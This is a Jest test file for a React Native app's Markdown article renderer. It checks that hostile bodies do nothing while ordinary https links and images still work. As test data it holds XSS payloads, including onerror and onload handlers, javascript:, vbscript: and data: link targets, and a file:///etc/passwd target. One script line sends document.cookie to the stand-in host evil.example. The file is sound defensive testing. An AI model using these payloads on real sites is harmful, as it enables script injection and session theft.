/*
 * Puts article bodies full of markup, odd link targets and sheer length through the real Markdown
 * renderer, and checks what is shown and what gets opened. Each test calls render first, which
 * waits for auth and then for the body to appear; imageSources and pressEveryLink read from that
 * screen. Opened addresses are read from the container's own URL opener port.
 */
import { fireEvent, screen, waitFor, within } from '@testing-library/react-native';

import { captureLogs } from '@/lib/debug-log';
import { ArticleDetail } from '@/models/article';
import { renderArticleBody } from '@/test-support/render-article-body';
import { createTestContainer, type TestContainer } from '@/test-support/test-container';

// The test environment has no dynamic import; the renderer itself is the real one.
jest.mock('./markdown-loader', () => ({
  // The module still arrives through a promise, so the body can appear after the first render;
  // render therefore waits for its test ID.
  loadMarkdownBody: () => Promise.resolve(jest.requireActual('./markdown-body')),
}));

const logs = captureLogs();
afterAll(() => logs.stop());

async function render(body: string): Promise<TestContainer> {
  const test = await createTestContainer();
  await test.container.startAuth().loaded;
  await renderArticleBody(
    ArticleDetail.fromJson({ id: 12, title_bn: 'শিরোনাম', body_bn: body }),
    test.container,
  );
  // The helpers below use getByTestId, which throws at once when the body is not there yet.
  await screen.findByTestId('markdown-body');
  return test;
}

/** Presses every link in the body; returns what was opened. */
async function pressEveryLink(test: TestContainer): Promise<string[]> {
  const body = screen.getByTestId('markdown-body');
  // queryAllByRole gives an empty list where getAllByRole would throw, and a body without links is
  // a valid result here. Each press is awaited before the next, so they happen in document order.
  for (const link of within(body).queryAllByRole('link')) await fireEvent.press(link);
  // This check passes at once; awaiting it gives work begun by the last press a turn before the
  // opened list is read.
  await waitFor(() => undefined);
  return test.ports.urlOpener.opened.map((entry) => entry.url);
}

/**
 * The source prop may be one object or an array of them: wrapping and flattening turns both into a
 * list, whose first entry holds the address. A body with no pictures gives [].
 */
const imageSources = () =>
  within(screen.getByTestId('markdown-body'))
    .queryAllByTestId('body-image')
    .map((image) => ([image.props.source].flat() as { uri: string }[])[0].uri);

describe('hostile article bodies', () => {
  // The script line must appear word for word as text. The other lines may be shown or dropped, as
  // long as they give no picture and no opened address.
  it('raw HTML is shown as text or dropped, never run, and none of it opens anything', async () => {
    const html = [
      '<img src=x onerror=alert(1)>',
      '<iframe src="javascript:alert(1)"></iframe>',
      '<a href="javascript:alert(1)">ক্লিক করুন</a>',
      '<svg onload=alert(1)></svg>',
      '<style>*{display:none}</style>',
      '<script>fetch("https://evil.example/?c="+document.cookie)</script>',
    ];
    const test = await render(html.join('\n'));
    const text = within(screen.getByTestId('markdown-body'));
    expect(
      text.getByText('<script>fetch("https://evil.example/?c="+document.cookie)</script>'),
    ).toBeTruthy();
    expect(imageSources()).toEqual([]);
    expect(await pressEveryLink(test)).toEqual([]);
  });

  // The web link at the end keeps the test honest: with hostile targets alone, an empty result
  // would also pass if no link were found or pressed at all.
  it('links with hostile targets do nothing; a web link next to them still opens', async () => {
    const test = await render(
      [
        '[এক](javascript:alert(1))',
        '[দুই](  JaVaScRiPt:alert(1))',
        '[তিন](data:text/html;base64,PHNjcmlwdD4=)',
        '[চার](vbscript:msgbox(1))',
        '[পাঁচ](file:///etc/passwd)',
        '[ছয়](intent://x#Intent;end)',
        '[সাত](//evil.example/x)',
        '[আট](https://user@evil.example/)',
        '<javascript:alert(1)>',
        '[নয়][ref]',
        '[ref]: javascript:alert(1)',
        '[খবর](https://news.example/a)',
      ].join('\n'),
    );
    expect(await pressEveryLink(test)).toEqual(['https://news.example/a']);
  });

  // The last entry has an accepted picture inside a refused link, so the picture must load while
  // pressing it opens nothing.
  it('pictures load only from web addresses, linked pictures open only web addresses', async () => {
    const test = await render(
      [
        '![ক](javascript:alert(1))',
        '![খ](data:image/png;base64,iVBORw0KGgo=)',
        '![গ](file:///sdcard/photo.png)',
        '![ঘ](https://img.example/flood.png)',
        '[![ঙ](https://img.example/linked.png)](javascript:alert(2))',
      ].join('\n'),
    );
    expect(imageSources()).toEqual([
      'https://img.example/flood.png',
      'https://img.example/linked.png',
    ]);
    expect(await pressEveryLink(test)).toEqual([]);
  });

  // The count is rounded up so that the paragraphs reach at least 1,000,000 characters. Each
  // starts with its number, so the last can be found by count - 1, and the child count shows that
  // a single line break is enough to start a new block. The test gets 60 seconds, as rendering
  // this much is slow.
  it('a 1 MB body renders every paragraph', async () => {
    const paragraph = 'পাহাড়ি ঢলে নিম্নাঞ্চল প্লাবিত হয়েছে। '.repeat(40);
    const count = Math.ceil(1_000_000 / paragraph.length);
    await render(Array.from({ length: count }, (_, n) => `${n} ${paragraph}`).join('\n'));
    const body = screen.getByTestId('markdown-body');
    expect(body.children).toHaveLength(count);
    expect(within(body).getByText(new RegExp(`^${count - 1} `))).toBeTruthy();
  }, 60_000);
});
